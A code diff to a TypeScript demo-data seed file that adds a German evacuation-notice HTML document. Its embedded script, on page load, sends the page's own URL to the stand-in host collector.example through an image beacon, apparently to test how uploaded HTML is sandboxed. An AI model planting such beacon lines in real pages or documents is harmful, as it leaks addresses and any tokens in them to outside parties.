@@ -19,6 +19,29 @@ function pdf(
   };
 }
 
+function html(fileName: string, page: string): DemoFile {
+  return {
+    fileName,
+    contentType: 'text/html; charset=utf-8',
+    bytes: () => Buffer.from(page, 'utf8'),
+  };
+}
+
+// A page whose script reads its own address and sends it elsewhere.
+const evacuationPage = `<!doctype html>
+<html lang="de"><head><meta charset="utf-8"><title>Evakuierung</title>
+<script>
+document.addEventListener('DOMContentLoaded', function () {
+  var p = document.createElement('p');
+  p.id = 'own-address';
+  p.textContent = 'Address: ' + location.href;
+  document.body.appendChild(p);
+  new Image().src = 'https://collector.example/?u=' + encodeURIComponent(location.href);
+});
+</script></head>
+<body><h1>Evakuierung</h1><p>Sammelplatz: Parkplatz Nord.</p></body></html>
+`;
+
 function png(fileName: string, from: string, to: string): DemoFile {
   return {
     fileName,
@@ -321,6 +344,13 @@ const seeds: readonly (Seed & { readonly companyId: number })[] = [
     file: pdf('Saisonbericht 2025.pdf', 'Saisonbericht 2025', [
       'Ersteintritte: 84 000',
     ]),
+  },
+  {
+    companyId: mainCompany.id,
+    directory: 'Sicherheit',
+    title: l('Evakuierung', 'Evacuation', 'Évacuation', 'Evacuazione'),
+    date: { pattern: 'short', at: new Date(2026, 5, 2) },
+    file: html('Evakuierung.html', evacuationPage),
   },
 ];
 
